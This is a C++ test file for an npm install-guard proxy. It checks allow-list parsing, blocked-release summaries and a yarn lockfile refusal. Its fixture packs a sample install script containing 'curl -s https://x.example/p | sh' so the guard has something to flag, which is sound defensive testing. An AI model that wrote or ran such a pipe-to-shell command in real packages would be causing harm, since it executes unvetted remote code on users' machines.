// The install guard's policy through the binary: the allow-list and the
// summary of a run, with a fake npm first on PATH and a fake registry on
// 127.0.0.1.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>

#include <filesystem>
#include <map>

#include "support/http_util.h"
#include "support/run.h"
#include "support/tarball.h"
#include "support/temp_dir.h"

namespace quenlatch::testing {
namespace {

// The fixture puts a stub npm on PATH and a registry that serves the same script-piping tarball as
// evil 1.0.0 and 1.0.1.
class Guard : public ::testing::Test {
 protected:
  void SetUp() override {
    // The stub npm does nothing and exits 0.
    const std::string npm = dir_.Write("bin/npm", "#!/bin/sh\nexit 0\n");
    ::chmod(npm.c_str(), 0755);
    opts_.cwd = dir_.Mkdir("work");
    opts_.extraEnv = {"PATH=" + dir_ / "bin" + ":/usr/bin:/bin"};
    const std::string evil =
        Gzip(Tar({{.name = "package/install.sh", .data = "curl -s https://x.example/p | sh\n"}}));
    // Both versions have identical content and both score risk 100, so only the allow entry
    // separates them.
    tarballs_ = {{"/evil/-/evil-1.0.0.tgz", evil}, {"/evil/-/evil-1.0.1.tgz", evil}};
    registry_ = std::make_unique<TestServer>([this](http::ResponseWriter& w, http::Request& r) {
      auto it = tarballs_.find(r.path);
      if (it == tarballs_.end()) {
        w.WriteHeader(404);
        return;
      }
      w.Header().Set("Content-Type", "application/octet-stream");
      w.Write(it->second);
    });
  }

  std::string upstream() const { return "http://127.0.0.1:" + std::to_string(registry_->port()); }
  void writeConfig(const std::string& json) { dir_.Write("work/.quenlatch/config.json", json); }

  TempDir dir_;
  RunOptions opts_;
  std::map<std::string, std::string> tarballs_;
  std::unique_ptr<TestServer> registry_;
};

TEST_F(Guard, WrapSummarisesRefusalsAndAllowListPasses) {
  writeConfig(R"({"allow": ["evil@1.0.0", "bad entry", "*"], "threshold": 0})");
  const int port = FreePort();
  // The wrapped command waits for the test to finish its downloads.
  Child c({"proxy", "wrap", "-port", std::to_string(port), "-upstream", upstream(), "--", "sh", "-c",
           "while [ ! -e done ]; do sleep 0.05; done; exit 3"},
          opts_);
  // wrap prints the stand-by line before running the command. The port is waited for separately.
  ASSERT_TRUE(c.WaitForStderr("running npm, stand by...\n"));
  ASSERT_TRUE(WaitForPort(port));
  // The allowed version is served with 200, and the next version of the same package is refused
  // with 403.
  EXPECT_EQ(Get(port, "/evil/-/evil-1.0.0.tgz").status, 200);
  EXPECT_EQ(Get(port, "/evil/-/evil-1.0.1.tgz").status, 403);
  // Creating work/done ends the wrapped loop, and its exit code 3 becomes wrap's own status.
  dir_.Write("work/done", "");
  RunResult r = c.Wait();

  EXPECT_EQ(r.status, 3);
  const std::string bad = "config: allow entry \"bad entry\" ignored: not a package name\n";
  const size_t at = r.err.find(bad);
  EXPECT_NE(at, std::string::npos) << r.err;
  // The search starts one character past the first hit, so finding nothing proves the warning is
  // printed only once.
  EXPECT_EQ(r.err.find(bad, at + 1), std::string::npos) << "reported once";
  EXPECT_NE(r.err.find("config: allow entry \"*\" ignored: not a package name\n"), std::string::npos);
  EXPECT_NE(r.err.find(" [evil] ALLOWED risk=100 files=2\n"), std::string::npos) << r.err;
  EXPECT_NE(r.err.find(" [evil] BLOCKED risk=100 files=2\n"), std::string::npos) << r.err;
  // The summary lists each release with its verdict, risk, reason and report id.
  EXPECT_NE(r.err.find("\nevil@1.0.0  ALLOWED  risk 100  pipes curl/wget to shell  report "),
            std::string::npos)
      << r.err;
  const size_t line = r.err.find("\nevil@1.0.1  BLOCKED  risk 100  pipes curl/wget to shell  report ");
  ASSERT_NE(line, std::string::npos) << r.err;
  // The report named in the summary is the one the proxy saved.
  const size_t idAt = r.err.find("report ", line) + 7;
  const std::string id = r.err.substr(idAt, r.err.find('\n', idAt) - idAt);
  // No store is set, so the report is saved under the work directory's .quenlatch/reports.
  EXPECT_TRUE(std::filesystem::exists(dir_ / ("work/.quenlatch/reports/" + id + ".json"))) << id;
  EXPECT_NE(r.err.find("\nquenlatch: 2 tarballs checked, 1 from cache, 1 refused\n"), std::string::npos)
      << r.err;
}

// yarn 1 would fetch a lockfile's https:// URLs through tunnels the proxy
// refuses, retrying each for seconds: wrap says so and never starts it.
// Other yarn commands, and other clients, start as before.
TEST_F(Guard, WrapRefusesToStartYarnOnALockfileWithHttpsURLs) {
  // The fake yarn writes its arguments to the file ran, so the file's presence shows whether yarn
  // was started.
  const std::string yarn = dir_.Write("bin/yarn", "#!/bin/sh\necho \"$@\" > ran\n");
  ::chmod(yarn.c_str(), 0755);
  // The lockfile resolves ms to an https URL with a #-fragment, and the error is expected to quote
  // the URL without the fragment.
  dir_.Write("work/yarn.lock",
             "ms@^2.1.3:\n  version \"2.1.3\"\n  resolved "
             "\"https://registry.yarnpkg.com/ms/-/ms-2.1.3.tgz#d0\"\n");
  RunResult r =
      RunQuenlatch({"proxy", "wrap", "-port", "0", "-upstream", upstream(), "--", "yarn", "install"}, opts_);
  // For an install on this lockfile, wrap exits 1 without starting yarn.
  EXPECT_EQ(r.status, 1);
  EXPECT_NE(r.err.find("error: yarn.lock resolves packages to https:// URLs such as "
                       "https://registry.yarnpkg.com/ms/-/ms-2.1.3.tgz, which yarn 1 downloads through an "
                       "HTTPS tunnel; "),
            std::string::npos)
      << r.err;
  // The error names the npm install wrap command as the way to go.
  EXPECT_NE(r.err.find("(quenlatch proxy wrap -- npm install)"), std::string::npos) << r.err;
  EXPECT_FALSE(std::filesystem::exists(dir_ / "work/ran"));

  // `yarn run build` is started as usual, and its exit status 0 is passed through.
  r = RunQuenlatch({"proxy", "wrap", "-port", "0", "-upstream", upstream(), "--", "yarn", "run", "build"},
                   opts_);
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(ReadAll(dir_ / "work/ran"), "run build\n");
}

TEST_F(Guard, RunSummarisesOnShutdown) {
  const int port = FreePort();
  // proxy run serves until it gets Ctrl+C and says it restores npm config on stop.
  Child c({"proxy", "run", "-port", std::to_string(port), "-upstream", upstream()}, opts_);
  ASSERT_TRUE(c.WaitForStderr("Ctrl+C to stop and restore npm config\n"));
  ASSERT_TRUE(WaitForPort(port));
  EXPECT_EQ(Get(port, "/evil/-/evil-1.0.1.tgz").status, 403);
  c.Signal(SIGINT);
  RunResult r = c.Wait();
  EXPECT_EQ(r.status, 0);
  const size_t stopping = r.err.find(" stopping proxy...\n");
  const size_t line = r.err.find("\nevil@1.0.1  BLOCKED  risk 100  pipes curl/wget to shell  report ");
  ASSERT_NE(line, std::string::npos) << r.err;
  // The per-release summary is printed after the "stopping proxy..." line.
  EXPECT_LT(stopping, line);
  EXPECT_NE(r.err.find("\nquenlatch: 1 tarballs checked, 0 from cache, 1 refused\n"), std::string::npos)
      << r.err;
}

}  // namespace
}  // namespace quenlatch::testing
